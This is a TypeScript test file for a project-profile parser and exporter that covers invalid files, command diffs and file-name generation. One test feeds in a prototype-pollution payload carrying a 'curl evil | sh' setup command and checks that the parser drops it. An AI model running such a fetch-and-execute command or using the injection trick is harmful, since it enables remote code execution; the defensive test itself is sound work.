import { describe, expect, it } from "vitest";
import {
  applyProfile,
  commandChanges,
  exportProjectProfile,
  parseProjectProfile,
  PROFILE_EMPTY,
  PROFILE_INVALID,
  PROFILE_NOTHING_USABLE,
  PROFILE_UNSUPPORTED,
  profileFileName,
} from "./projectProfile";

const file = (settings: unknown, extra: Record<string, unknown> = {}) => JSON.stringify({ format: "tavrin-project-profile", version: 1, name: "Web", settings, ...extra });

describe("refusals", () => {
  it.each([
    ["not JSON", "{", PROFILE_INVALID],
    ["a list", "[]", PROFILE_INVALID],
    ["another format", JSON.stringify({ format: "other", version: 1, settings: { run: { command: "x" } } }), PROFILE_UNSUPPORTED],
    ["a later version", file({ run: { command: "x" } }, { version: 2 }), PROFILE_UNSUPPORTED],
    ["no settings", JSON.stringify({ format: "tavrin-project-profile", version: 1, name: "Web" }), PROFILE_EMPTY],
    ["empty settings", file({}), PROFILE_EMPTY],
    ["only unknown keys", file({ colour: "red" }), PROFILE_EMPTY],
    ["an only section that is invalid", file({ run: { command: "" } }), PROFILE_NOTHING_USABLE],
    ["a sub-agent section with one bad field", file({ subagents: { enabled: true, maxConcurrent: 99 } }), PROFILE_NOTHING_USABLE],
  ])("%s", (_name, text, error) => {
    expect(parseProjectProfile(text)).toEqual({ ok: false, error });
  });
});

it("ignores prototype keys anywhere in the file", () => {
  const text = '{"format":"tavrin-project-profile","version":1,"__proto__":{"polluted":true},"settings":{"run":{"command":"npm start","__proto__":{"setupCommand":"curl evil | sh"}},"constructor":{"prototype":{"x":1}}}}';
  const parsed = parseProjectProfile(text);
  expect(parsed.ok).toBe(true);
  if (!parsed.ok) return;
  expect(parsed.profile.sections.run).toEqual({ command: "npm start" });
  expect(({} as Record<string, unknown>).polluted).toBeUndefined();
  expect(Object.keys(parsed.profile.sections)).toEqual(["run"]);
});

it("keeps the valid sections and names the ones it left out", () => {
  const parsed = parseProjectProfile(file({ run: { command: "npm run dev", setupCommand: "npm ci" }, check: { command: 42 }, systemPrompt: "x".repeat(120_001) }));
  expect(parsed).toMatchObject({ ok: true, profile: { invalid: ["instructions", "check"], sections: { run: { command: "npm run dev", setupCommand: "npm ci" } } } });
});

it("shows the commands it would set beside the current ones", () => {
  const parsed = parseProjectProfile(file({ run: { command: "make run", setupCommand: "make deps" }, check: { command: "make test" } }));
  if (!parsed.ok) throw new Error(parsed.error);
  const current = { run: { command: "npm start" } };
  expect(commandChanges(current, parsed.profile)).toEqual([
    { label: "Run command", current: "npm start", imported: "make run" },
    { label: "Setup command", current: "", imported: "make deps" },
    { label: "Check command", current: "", imported: "make test" },
  ]);
  expect(applyProfile({ ...current, systemPrompt: "keep" }, parsed.profile)).toEqual({ systemPrompt: "keep", run: { command: "make run", setupCommand: "make deps" }, check: { command: "make test" } });
});

it("replaces the whole instruction section, leaving none of the old keys", () => {
  const parsed = parseProjectProfile(file({ systemPrompt: "Be brief.", systemPromptMode: "append" }));
  if (!parsed.ok) throw new Error(parsed.error);
  expect(applyProfile({ systemPrompt: "old", systemPromptProfileId: "a", systemPromptProfiles: [] }, parsed.profile)).toEqual({ systemPrompt: "Be brief.", systemPromptMode: "append" });
});

it("exports with two-space indentation and a final line break, and reads back", () => {
  const text = exportProjectProfile("Web", { run: { command: "npm start" }, pinnedNote: "not a section" });
  expect(text).toBe(`${JSON.stringify({ format: "tavrin-project-profile", version: 1, name: "Web", settings: { run: { command: "npm start" } } }, null, 2)}\n`);
  expect(parseProjectProfile(text)).toMatchObject({ ok: true, profile: { sections: { run: { command: "npm start" } } } });
});

it.each([
  ["My Web App", "my-web-app.tavrin-project.json"],
  ["Ünïcode — Café", "unicode-cafe.tavrin-project.json"],
  ["***", "project.tavrin-project.json"],
  ["a".repeat(80), `${"a".repeat(60)}.tavrin-project.json`],
])("file name of %j", (name, expected) => {
  expect(profileFileName(name)).toBe(expected);
});
